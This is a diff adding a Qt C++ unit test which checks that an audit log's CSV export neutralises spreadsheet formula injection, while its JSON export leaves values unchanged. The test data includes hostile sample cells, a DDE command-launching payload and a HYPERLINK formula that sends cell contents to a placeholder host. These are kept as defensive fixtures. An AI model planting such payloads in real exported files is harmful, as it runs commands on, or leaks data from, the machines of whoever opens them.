@@ -12,6 +12,7 @@
 #include <QFileInfo>
 #include <QJsonArray>
 #include <QJsonDocument>
+#include <QJsonObject>
 #include <QSignalSpy>
 #include <QTemporaryDir>
 #include <QTest>
@@ -23,6 +24,7 @@
 #include <unistd.h>
 
 using namespace obre;
+using namespace Qt::StringLiterals;
 
 namespace {
 
@@ -223,6 +225,54 @@ private slots:
         QCOMPARE(activityExportText(none, ActivityExportFormat::csv),
                  QByteArray("timestamp,category,action,result,severity,user,targetType,targetName,environment,message,"
                             "redacted,error\n"));
+    }
+
+    void exportedTextCellsNeverOpenAsFormulas_data()
+    {
+        QTest::addColumn<QString>("value");
+        QTest::addColumn<bool>("guarded");
+        QTest::newRow("hyperlink") << u"=HYPERLINK(\"http://x/?\"&A1,\"x\")"_s << true;
+        QTest::newRow("dde") << QStringLiteral("=cmd|' /C calc'!A0") << true;
+        QTest::newRow("at") << QStringLiteral("@SUM(1)") << true;
+        QTest::newRow("plus") << QStringLiteral("+1") << true;
+        QTest::newRow("minus") << QStringLiteral("-1") << true;
+        QTest::newRow("tab") << QStringLiteral("\t=1+1") << true;
+        QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << true;
+        QTest::newRow("formula later in the text") << QStringLiteral("a=1+1") << false;
+        QTest::newRow("ordinary") << QStringLiteral("db-1 primary") << false;
+        QTest::newRow("empty") << QString() << false;
+    }
+
+    // Each text column: target, environment, message, error, user and action.
+    void exportedTextCellsNeverOpenAsFormulas()
+    {
+        QFETCH(QString, value);
+        QFETCH(bool, guarded);
+        AuditEvent e = obre::test::goldenEvents().front();
+        e.macUsername = value;
+        e.action = value;
+        e.targetName = value;
+        e.environment = value;
+        e.message = value;
+        e.errorMessage = value;
+        const ActivitySource source(nullptr, {e});
+
+        QString cell = value;
+        cell.replace(u'"', QStringLiteral("\"\""));
+        cell = u'"' + (guarded ? u"'"_s : QString()) + cell + u'"';
+        const QByteArray line = activityExportText(source, ActivityExportFormat::csv).split('\n').value(1);
+        const QByteArray expected = QStringList{u"\"2026-03-04T09:59:30Z\""_s, u"\"tunnel\""_s, cell,
+                                                u"\"failure\""_s, u"\"warning\""_s, cell, u"\"tunnel\""_s, cell,
+                                                cell, cell, u"\"true\""_s, cell}
+                                        .join(u',')
+                                        .toUtf8();
+        QCOMPARE(line, expected);
+
+        // The JSON export keeps every value as it was.
+        const QJsonObject json =
+            QJsonDocument::fromJson(activityExportText(source, ActivityExportFormat::json)).array().at(0).toObject();
+        for (const char *key : {"macUsername", "action", "targetName", "environment", "message", "errorMessage"})
+            QCOMPARE(json.value(QLatin1String(key)).toString(), value);
     }
 
     // A sort over more events than one piece of work reports its progress as it goes, and its
